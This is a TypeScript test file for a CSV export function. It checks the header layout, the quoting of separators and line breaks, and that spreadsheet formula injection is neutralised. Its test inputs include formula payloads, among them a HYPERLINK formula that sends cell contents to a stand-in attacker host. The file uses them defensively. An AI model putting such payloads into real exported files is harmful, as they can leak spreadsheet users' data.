/*
 * Checks the text that `toCsv` writes in two ways: as an exact string where the layout matters,
 * and read back by a separate CSV parser where it matters which value lands in which field.
 * Reading back also tests the quoting, since a separator or line break left bare would shift the
 * fields or fail the parse.
 */
import { describe, expect, it } from 'vitest'
import { parse } from 'csv-parse/sync'
import { flattenNote } from '@/core/model/flattenNote'
import { toCsv } from './csvReport'

/** The file as a spreadsheet or any CSV reader sees it: a header row and one row of fields per record. */
const readBack = (text: string): string[][] => parse(text, { delimiter: ';', bom: false, relaxColumnCount: false })

describe('CSV text', () => {
  it('is "No results" alone for no records', () => {
    expect(toCsv([])).toBe('No results')
  })

  it('writes a header and one line per record, each ended by a line feed, the note always quoted', () => {
    const rows = [
      { id: 1, premium: 9.99, free: false, ids: ['a', 'b'], gps: null, notes: flattenNote('one') },
      { id: 2, premium: 9, free: true, ids: [], gps: -26.1, notes: flattenNote(null) },
    ]
    // A comma is not the separator, so `['a', 'b']` becomes `a,b` without quotes; null and an
    // empty list both give an empty field.
    expect(toCsv(rows)).toBe('id;premium;free;ids;gps;notes\n1;9.99;false;a,b;;"one"\n2;9;true;;-26.1;""\n')
  })

  it('heads the file with every key of every record in first-seen order, a missing key an empty field', () => {
    const rows = [
      { id: 1, device_barcode: '123456789', notes: 'a' },
      { id: 2, front_door_barcode: 'FD-7', device_barcode: '223456780' },
    ]
    // The second record adds only `front_door_barcode`, which therefore comes last although it
    // precedes `device_barcode` in that record.
    expect(readBack(toCsv(rows))).toEqual([
      ['id', 'device_barcode', 'notes', 'front_door_barcode'],
      ['1', '123456789', 'a', ''],
      ['2', '223456780', '', 'FD-7'],
    ])
  })

  // `-26.1` sent as text is a plain number and stays, while `-1+2` is not and gets the apostrophe.
  // A list is joined before it is quoted, so `a;b,c` is one field.
  it.each([
    { name: 'a leading plus', value: '+27 Main Rd', read: "'+27 Main Rd" },
    { name: 'a leading at sign', value: '@SUM(1+1)', read: "'@SUM(1+1)" },
    {
      name: 'a formula with quotes',
      value: '=HYPERLINK("http://evil.example/?x="&A1,"open")',
      read: '\'=HYPERLINK("http://evil.example/?x="&A1,"open")',
    },
    { name: 'a leading minus', value: '-1+2', read: "'-1+2" },
    { name: 'a leading tab', value: '\tcmd', read: "'\tcmd" },
    { name: 'a leading CR', value: '\r=1', read: "'\r=1" },
    { name: 'the separator', value: 'Smith;Jones', read: 'Smith;Jones' },
    { name: 'quotes', value: 'say "hello"', read: 'say "hello"' },
    { name: 'a line break', value: 'first\nsecond', read: 'first\nsecond' },
    { name: 'a negative number', value: -26.1, read: '-26.1' },
    { name: 'a negative number sent as text', value: '-26.1', read: '-26.1' },
    { name: 'a list holding the separator', value: ['a;b', 'c'], read: 'a;b,c' },
  ])('keeps $name in its own field, never run as a formula', ({ value, read }) => {
    // The `after` column shows a spill: if `value` broke into two fields, `end` would move.
    const rows = [{ id: 1, value, after: 'end' }]
    expect(readBack(toCsv(rows))).toEqual([
      ['id', 'value', 'after'],
      ['1', read, 'end'],
    ])
  })

  it.each([
    { name: 'CR LF, LF and CR breaks', note: 'first\r\nsecond\nthird\rfourth', read: 'first - second - third - fourth' },
    { name: 'a semicolon and quotes', note: 'paid; "late"', read: 'paid; "late"' },
    { name: 'a leading equals sign', note: '=1+1', read: "'=1+1" },
    { name: 'no note at all', note: undefined, read: '' },
  ])('writes a note with $name on one line, readable back', ({ note, read }) => {
    const text = toCsv([{ id: 1, notes: flattenNote(note) }])
    // Three parts: the header, the record and the empty string after the last line feed. A break
    // left in the note would add a fourth.
    expect(text.split('\n')).toHaveLength(3)
    expect(readBack(text)[1]).toEqual(['1', read])
  })
})
